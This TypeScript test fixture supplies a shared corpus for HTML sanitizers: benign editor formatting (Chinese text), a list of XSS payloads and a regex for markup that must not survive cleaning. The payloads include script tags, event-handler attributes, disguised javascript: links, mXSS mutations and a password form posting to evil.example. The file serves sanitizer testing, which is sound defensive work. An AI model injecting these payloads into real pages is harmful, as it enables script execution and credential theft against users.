/**
 * One corpus of rich text for every cleaner of it (the app's, the console's previews, the backend's):
 * what an editor writes, which stays, and hostile markup, which must not.
 */

/** Markup an operator's editor writes: every piece of it stays as it is. */
export const FORMATTING = [
  '<h2>须知</h2><p>第一条<br><strong>粗</strong><em>斜</em><u>下</u><s>删</s><code>码</code></p>',
  '<ul><li>一</li></ul><ol><li>二</li></ol><blockquote><p>引用</p></blockquote><pre><code>a &lt; b</code></pre><hr>',
  '<p><a href="https://example.com/a?b=1&amp;c=2" target="_blank" rel="noopener noreferrer">链接</a></p>',
  '<p><img src="/files/0123456789abcdef0123456789abcdef.png" alt="示意图"></p>',
  '<table><tbody><tr><td colspan="2">表格</td></tr></tbody></table>',
  '<p><span style="color: #f56c6c; font-size: 14px">红字</span></p>',
]

/** Hostile markup, each piece with the harm it tries. */
export const HOSTILE: [harm: string, html: string][] = [
  ['a script element', '<p>ok</p><script>alert(1)</script>'],
  ['an event attribute', '<img src="x.png" onerror="alert(1)"><p onclick="alert(1)">ok</p>'],
  ['a javascript: link', '<a href="javascript:alert(1)">点我</a>'],
  ['a javascript: link in disguise', '<a href="JaVa&#x09;ScRiPt:alert(1)">点我</a><a href=" javascript:alert(2)">再点</a>'],
  ['a data: page', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
  ['an image that runs', '<img src="javascript:alert(1)"><img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">'],
  ['a frame', '<iframe src="https://evil.example"></iframe><p>ok</p>'],
  ['a form', '<form action="https://evil.example"><input name="pwd"><button>go</button></form><p>ok</p>'],
  ['a style sheet', '<style>body{display:none}</style><p>ok</p>'],
  ['svg with a script', '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)">x</a></svg><p>ok</p>'],
  ['svg onload', '<svg onload="alert(1)"><circle r="3"/></svg><p>ok</p>'],
  ['math mutation', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ['an object and embed', '<object data="evil.swf"></object><embed src="evil.swf"><p>ok</p>'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><p>ok</p>'],
  ['positioning styles', '<p style="position:fixed;top:0;background-image:url(https://evil.example/t.png);color:red">x</p>'],
  ['own target and opener', '<a href="https://example.com" target="_self" rel="opener">x</a>'],
  ['unknown attributes', '<div id="app" class="x" data-x="1" style="color: red">x</div>'],
  ['a template', '<template><img src=x onerror=alert(1)></template><p>ok</p>'],
]

/** What no cleaned text may hold: elements and attributes that load or run something. */
export const RUNS = /<(script|iframe|form|input|style|svg|math|object|embed|meta|noscript|template)\b|\son[a-z]+=|javascript:|data:text/i
